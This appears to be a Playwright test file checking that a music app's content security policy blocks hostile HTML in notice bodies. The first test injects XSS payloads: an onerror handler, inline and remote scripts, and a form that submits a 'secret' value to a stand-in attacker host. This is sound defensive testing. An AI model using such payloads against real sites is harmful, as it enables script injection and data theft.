import { expect, test, type Page } from '@playwright/test';
import { serveAnalytics } from './analyticsHost';
import { watchCrashReports } from './crashReports';
import { openApp, openTestPage } from './support';

const EVIL = 'https://evil.example';

interface Violation {
  directive: string;
  blocked: string;
}

/** Records every policy violation of the page from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { violations: typeof seen }).violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
  });
  return () => page.evaluate(() => (window as unknown as { violations: Violation[] }).violations);
}

test('a notice body let through unsanitised can neither run inline code, load a remote script nor submit a form', async ({ page }) => {
  const violations = await watchViolations(page);
  const evilRequests: string[] = [];
  // Were the policy missing, this host would hand out a working script and take the form.
  await page.route(`${EVIL}/**`, async (route) => {
    evilRequests.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.remoteRan = true;' });
  });
  await openApp(page);
  await page.waitForFunction(() => window.__quorvelTest?.showUnsanitisedNoticeBody !== undefined);
  await page.evaluate((evil) => {
    const show = window.__quorvelTest?.showUnsanitisedNoticeBody as (html: string) => void;
    show(
      '<img src="/no-such-image.png" onerror="window.inlineRan = true">' +
        '<script>window.scriptRan = true</script>' +
        `<script src="${evil}/x.js"></script>` +
        `<form action="${evil}/steal" method="get"><input name="q" value="secret"><button id="hostile-submit">Go</button></form>`,
    );
  }, EVIL);
  const url = page.url();
  // A tap on the form's button, as the notice's reader would make it.
  await page.evaluate(() => (document.getElementById('hostile-submit') as HTMLButtonElement).click());
  await expect
    .poll(async () => (await violations()).map((v) => v.directive).sort())
    .toEqual(['form-action', 'script-src-attr', 'script-src-elem', 'script-src-elem'].sort());
  const ran = await page.evaluate(() => {
    const w = window as unknown as Record<string, unknown>;
    return [w.inlineRan, w.scriptRan, w.remoteRan];
  });
  expect(ran).toEqual([undefined, undefined, undefined]);
  expect(evilRequests).toEqual([]);
  expect(page.url()).toBe(url);
});

test('the app starts, plays a track and sends a crash report with no policy violation', async ({ page }) => {
  const violations = await watchViolations(page);
  const reports = watchCrashReports(page);
  await serveAnalytics(page);
  await page.addInitScript(() => localStorage.setItem('quorvelTestDrawer', '1'));
  await openApp(page);
  const screen = await openTestPage(page, 'TEST SHORT');
  await screen.getByRole('button', { name: 'Play', exact: true }).click();
  await expect(screen.getByRole('button', { name: 'Pause', exact: true })).toBeVisible();
  await expect(screen.locator('.seek-bar-elapsed')).not.toHaveText('00:00', { timeout: 10_000 });

  await page.evaluate(() => (window.__quorvelTest as Record<string, (m: string) => void>).raiseUncaught('policy check'));
  await expect.poll(() => reports.text(), { timeout: 15_000 }).toContain('policy check');
  expect(await violations()).toEqual([]);
});
